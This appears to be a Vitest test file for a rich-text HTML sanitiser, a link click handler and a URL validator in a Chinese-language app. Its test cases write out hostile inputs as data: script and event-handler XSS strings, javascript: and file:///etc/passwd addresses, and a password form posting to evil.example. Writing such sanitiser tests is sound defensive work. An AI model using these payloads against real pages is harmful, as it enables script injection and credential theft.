// @vitest-environment jsdom
// DOMPurify needs a faithful DOM: happy-dom lets some markup through that browsers would not.
import { describe, expect, it } from 'vitest'
import { richTextLink, sanitizeHtml, webAddress } from './richText'

/**
 * Parses the result into a separate, inert document: scripts do not run there, and the tests can
 * ask for elements instead of comparing strings.
 */
const parse = (html: string) => new DOMParser().parseFromString(html, 'text/html').body

describe('sanitizeHtml', () => {
  it('keeps an article: formatting, lists, tables, web pictures and web links', () => {
    const html = [
      '<h3>一、支持企业扩大有效投资</h3><p>补助 <strong>8%</strong>，<em>最高</em> <u>1000</u> 万元<br>次年<sub>1</sub><sup>2</sup></p>',
      '<ul><li>顶尖人才</li></ul><ol><li>第一步</li></ol><blockquote>引文</blockquote>',
      '<table><tr><th colspan="2">年度</th></tr><tr><td>第一年</td><td>100%</td></tr></table>',
      '<img src="https://www.ks.gov.cn/a.png" alt="图" width="300"><img src="/mobile/static/images/stamp.png">',
      '<a href="https://www.ks.gov.cn/" title="官网">官网</a>',
    ].join('')
    const body = parse(sanitizeHtml(html))
    expect(body.querySelector('strong')?.textContent).toBe('8%')
    // One each of `em`, `u`, `br`, `sub`, `sup`, `ul`, `ol`, `blockquote` and `h3` makes nine, and
    // the two `li` make eleven.
    expect(body.querySelectorAll('em, u, br, sub, sup, ul, ol, li, blockquote, h3')).toHaveLength(11)
    expect(body.querySelector('th')?.getAttribute('colspan')).toBe('2')
    // A relative picture address is resolved against the page only to check its protocol; the
    // attribute keeps its written form.
    expect([...body.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['https://www.ks.gov.cn/a.png', '/mobile/static/images/stamp.png'])
    expect(body.querySelector('a')?.outerHTML).toBe('<a href="https://www.ks.gov.cn/" title="官网">官网</a>')
  })

  // Each hostile piece, what must be gone, and the text that stays where the text is harmless.
  it.each([
    ['a script', '<p>正文</p><script>localStorage.clear()</script>', 'script', '正文'],
    ['an event handler', '<img src="x" onerror="alert(1)"><div onclick="steal()">点击</div>', '[onerror], [onclick]', '点击'],
    ['a style element', '<style>body{display:none}.page-host{opacity:0}</style><p>正文</p>', 'style', '正文'],
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">覆盖层</div>', '[style]', '覆盖层'],
    ['the app’s class names and ids', '<div class="van-overlay" id="app">层</div>', '[class], [id]', '层'],
    ['a form with its controls', '<form action="https://evil.example/steal" method="post"><input name="pwd"><textarea>t</textarea><select><option>o</option></select><button>提交</button></form>', 'form, input, textarea, select, option, button, [action]', ''],
    ['an image map', '<img src="https://a.example/m.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,999,999"></map>', 'map, area, [usemap]', ''],
    ['frames and embedded objects', '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">', 'iframe, object, embed', ''],
    ['SVG', '<svg><a href="javascript:alert(1)"><text>点</text></a></svg>', 'svg, text', ''],
    ['a script link', '<a href="javascript:alert(1)">申报</a>', '[href]', '申报'],
    ['links that are not web addresses', '<a href="/pages/login/login">登录</a><a href="tel:051257310000">电话</a><a href="data:text/html,x">数据</a>', '[href]', '登录电话数据'],
    ['a link target and a base', '<base href="https://evil.example/"><a href="https://a.example/" target="_top">链接</a>', 'base, [target]', '链接'],
    ['pictures that are not from the web', '<img src="data:image/png;base64,AAAA"><img src="javascript:alert(1)"><img src="blob:https://a/b">', '[src]', ''],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>', 'meta', '正文'],
  ])('removes %s', (_name, html, gone, text) => {
    const body = parse(sanitizeHtml(html))
    expect(body.querySelectorAll(gone)).toHaveLength(0)
    // The text tells two kinds of removal apart. A stripped attribute leaves the words of its
    // element, as with 点击, while elements listed in `FORBID_CONTENTS` go together with their
    // content, so the `t`, `o` and 提交 of the form row leave nothing.
    expect(body.textContent).toBe(text)
  })

  // Anything but a non-empty string returns before the sanitiser is called, so 42 is not turned
  // into "42".
  it.each([[undefined], [null], [''], [42]])('gives the empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('richTextLink', () => {
  // Sends a click through a listener on the box around the markup. The click starts at the element
  // marked `data-tap`, or at the first element when none is marked. The markup goes in without
  // `sanitizeHtml`, so `richTextLink` has to judge addresses that the sanitiser would have
  // removed.
  const clickOn = (html: string) => {
    const box = document.createElement('div')
    box.innerHTML = html
    const target = box.querySelector('[data-tap]') ?? box.firstElementChild
    if (!target) throw new Error('nothing to tap')
    let link: ReturnType<typeof richTextLink>
    box.addEventListener('click', (e) => (link = richTextLink(e)))
    // Both flags matter: without `bubbles` the click would not reach the box, and without
    // `cancelable` the call to `preventDefault` would do nothing and `prevented` would stay false.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    target.dispatchEvent(event)
    return { link, prevented: event.defaultPrevented }
  }

  it.each([
    ['a web link', '<a href="https://www.ks.gov.cn/rc">入口</a>', { address: 'https://www.ks.gov.cn/rc' }],
    ['a tap inside a web link', '<a href="http://a.example/x"><strong data-tap>入口</strong></a>', { address: 'http://a.example/x' }],
    ['a link inside the app', '<a href="#/pages/login/login">登录</a>', { address: undefined }],
    ['a phone link', '<a href="tel:051257310000">电话</a>', { address: undefined }],
    ['a link without an address', '<a>链接</a>', { address: undefined }],
  ])('%s is caught and gives its web address only', (_name, html, link) => {
    // `{ address: undefined }` means a link was caught but leads to no web address; a plain
    // undefined, as in the next test, means there was no link.
    expect(clickOn(html)).toEqual({ link, prevented: true })
  })

  it('a tap on plain text is left alone', () => {
    expect(clickOn('<p>正文</p>')).toEqual({ link: undefined, prevented: false })
  })
})

describe('webAddress', () => {
  it.each([
    ['https://www.ks.gov.cn/kss/zcwj/zcwj.shtml', 'https://www.ks.gov.cn/kss/zcwj/zcwj.shtml'],
    [' http://example.com/a?b=1 ', 'http://example.com/a?b=1'],
    ['javascript:alert(1)', undefined],
    ['JavaScript:alert(1)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['file:///etc/passwd', undefined],
    ['intent://scan#Intent;end', undefined],
    ['/pages/news/detail?id=1', undefined],
    ['www.ks.gov.cn', undefined],
    ['', undefined],
    [null, undefined],
  ])('%s -> %s', (url, expected) => {
    expect(webAddress(url)).toBe(expected)
  })
})
